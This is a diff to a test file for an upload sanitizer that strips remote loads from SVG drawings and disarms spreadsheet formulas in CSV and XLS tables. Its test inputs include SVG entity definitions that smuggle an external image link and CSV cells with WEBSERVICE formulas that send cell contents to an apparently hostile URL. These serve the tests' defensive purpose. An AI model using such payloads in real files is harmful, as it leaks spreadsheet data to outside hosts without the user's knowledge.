@@ -65,6 +65,9 @@ test("no encoding or definition of its own hides what a drawing loads", () => {
   expect(cleaned("Plan.svg", Buffer.from(picture, "utf16le"))).not.toContain("evil");
   const defined = `<!DOCTYPE svg [<!ENTITY a '<image href="${URL}"/>'>]>${drawing("&a;")}`;
   expect(cleaned("Plan.svg", defined)).not.toContain("evil");
+  const named = `<!DOCTYPE svg [\n<!ENTITY ns "http://www.w3.org/2000/svg"><!ENTITY a "${URL}">\n] >`;
+  const left = cleaned("Plan.svg", `${named}<svg xmlns="&ns;"><image href="&a;"/><text>Terms &amp; &b;</text></svg>`);
+  expect(left).toBe('<svg xmlns="http://www.w3.org/2000/svg"><image /><text>Terms &amp; </text></svg>');
   expect(cleaned("Plan.svg", `<?xml-stylesheet href="${URL}"?>${drawing("")}`)).not.toContain("evil");
 });
 
@@ -96,8 +99,13 @@ test("no cell asks an address when Excel opens a table", () => {
   const formula = `=WEBSERVICE(""${URL}&x=""&A1)`;
   expect(cleaned("Costs.csv", `Fee,-405\nSum,"${formula}",=A1`)).toContain(`Fee,-405\nSum,"'${formula}",'=A1`);
   expect(cleaned("Costs.xls", `<td>=IMAGE("${URL}")</td>`)).toContain("<td>'=IMAGE(");
+  expect(cleaned("Costs.csv", "Image (front),=IMAGE(A1)")).toContain("'=IMAGE(A1)");
   expect(cleaned("Costs.csv", `"-1\n*WEBSERVICE(""${URL}"")"`)).toContain(`"'-1`);
-  for (const rows of ["Sum,=A1+A2", 'Image (front),+1 (305) 555-0100,"-1,200.00",-$5\nB,-405']) {
+  for (const rows of [
+    "Sum,=A1+A2",
+    "Image (front of house),- by Doe,=A1+A2",
+    'Image (front),+1 (305) 555-0100,"-1,200.00",-$5\nB,-405',
+  ]) {
     expect(cleaned("Costs.csv", rows)).toBe(rows);
   }
 });
